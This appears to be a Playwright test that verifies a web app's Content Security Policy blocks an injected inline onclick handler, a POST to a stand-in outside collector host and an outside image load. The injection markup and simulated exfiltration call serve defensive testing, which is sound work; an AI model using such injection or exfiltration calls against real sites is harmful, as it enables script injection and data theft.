import { expect, test } from './fixtures';

interface Violation {
  directive: string;
  blocked: string;
}

declare global {
  interface Window {
    __violations?: Violation[];
    __inlineRan?: boolean;
  }
}

test.describe('Content Security Policy', () => {
  test.beforeEach(async ({ page }) => {
    await page.addInitScript(() => {
      window.__violations = [];
      document.addEventListener('securitypolicyviolation', (event) =>
        window.__violations!.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
      );
    });
  });

  test('the app starts under both policies without a refusal, and refuses inline handlers and outside hosts', async ({
    page,
    pageProblems,
  }) => {
    // The refusals this test provokes are reported on the console.
    pageProblems.allow(/Content Security Policy/);

    await page.goto('/');
    await page.waitForURL(/\/login\/?$/);
    await expect(page.locator('app-login ion-button.tst-login-button')).toBeVisible();
    expect(await page.evaluate(() => window.__violations)).toEqual([]);

    const outcome = await page.evaluate(async () => {
      // Markup that slipped through with an event handler, the classic injection: the handler must not run.
      const holder = document.createElement('div');
      holder.innerHTML = '<button type="button" onclick="window.__inlineRan = true">x</button>';
      document.body.appendChild(holder);
      holder.querySelector('button')!.click();
      holder.remove();
      const fetched = await fetch('https://collector.invalid/report', { method: 'POST', body: 'x' }).then(
        () => 'sent',
        () => 'refused',
      );
      const image = new Image();
      const imageDone = new Promise((resolve) => (image.onerror = image.onload = resolve));
      image.src = 'https://images.invalid/pixel.png';
      await imageDone;
      return { inlineRan: window.__inlineRan === true, fetched };
    });

    expect(outcome).toEqual({ inlineRan: false, fetched: 'refused' });
    await expect
      .poll(async () => (await page.evaluate(() => window.__violations ?? [])).map((v) => v.directive).sort())
      .toEqual(['connect-src', 'img-src', 'script-src-attr']);
  });
});
